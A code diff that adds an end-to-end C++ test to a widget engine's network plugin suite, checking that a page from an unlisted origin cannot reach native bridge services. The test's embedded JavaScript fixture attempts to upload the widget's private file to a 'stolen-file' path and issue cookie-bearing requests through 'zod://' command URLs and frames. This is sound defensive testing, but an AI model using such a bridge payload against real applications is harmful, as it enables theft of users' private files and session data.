@@ -15,6 +15,7 @@
 #include "E2eSupport.h"
 #include "RealEngineServices.h"
 #include "base/BUtility.h"
+#include "bridge/EUExManager.h"
 #include "browser/BrowserServices.h"
 #include "browser/VAzazuzoView.h"
 #include "support/ScriptedHttpServer.h"
@@ -242,6 +243,51 @@ TEST_F(NetworkPluginsE2eTest, AnUploadReportsProgressAndTheServersAnswer) {
   )JS");
   EXPECT_TRUE(result.starts_with("500000 100 got ")) << result;
   EXPECT_TRUE(result.ends_with(" bytes, it's fine")) << result;
+}
+
+// A page of an origin the widget does not list drives nothing: not through
+// the bridge script's hand-over, not with command addresses of its own or of
+// its frames. Its server never sees the widget's private file or a request
+// made with the engine's cookies, and no plugin is made for it.
+TEST_F(NetworkPluginsE2eTest, APageTheWidgetDoesNotListReachesNoNativeService) {
+  std::ofstream(dataFolder / "private.txt", std::ios::binary) << "private";
+  view->mwWgt = std::make_shared<WWidget>();
+  server.serve("/remote.html", ScriptedReply(200, R"(<!DOCTYPE html><body><script>
+    function send(command, args) {
+      var text = command + '/?' + args.map(encodeURIComponent).join('&');
+      document.dispatchEvent(new CustomEvent('corvane-command', {detail: text}));
+      var frame = document.createElement('iframe');
+      frame.src = 'zod://' + text;
+      document.body.appendChild(frame);
+    }
+    var base = location.origin;
+    send('zodUploaderMgr.createUploader', ['1', base + '/stolen-file']);
+    send('zodUploaderMgr.uploadFile', ['1', 'wgt://private.txt', 'f', '0']);
+    send('zodXmlHttpMgr.open', ['2', 'GET', base + '/with-cookies', '']);
+    send('zodXmlHttpMgr.send', ['2']);
+    setTimeout(function () {
+      location.href = 'zod://zodXmlHttpMgr.open/?3&GET&' + encodeURIComponent(base + '/by-address') + '&';
+      setTimeout(function () { window.testResult = typeof zod + ' ' + typeof zodUploaderMgr; }, 1500);
+    }, 300);
+  </script></body>)",
+                                             {{"Content-Type", "text/html"}}));
+  view->loadUrl(server.url("/remote.html"));
+  std::string result;
+  runUntil(
+      [&] {
+        result = view->stringByEvaluatingJavaScriptFromString(
+                         "window.testResult === undefined ? '' : String(window.testResult)")
+                     .value_or("");
+        return !result.empty();
+      },
+      60s);
+  EXPECT_EQ(result, "undefined undefined");
+  for (const HttpExchange& exchange : server.exchanges()) {
+    EXPECT_EQ(exchange.target, "/remote.html")
+        << "the page's server was asked for " << exchange.target;
+  }
+  EXPECT_EQ(view->meZOdManager().plugin("zodUploaderMgr"), nullptr);
+  EXPECT_EQ(view->meZOdManager().plugin("zodXmlHttpMgr"), nullptr);
 }
 
 }  // namespace
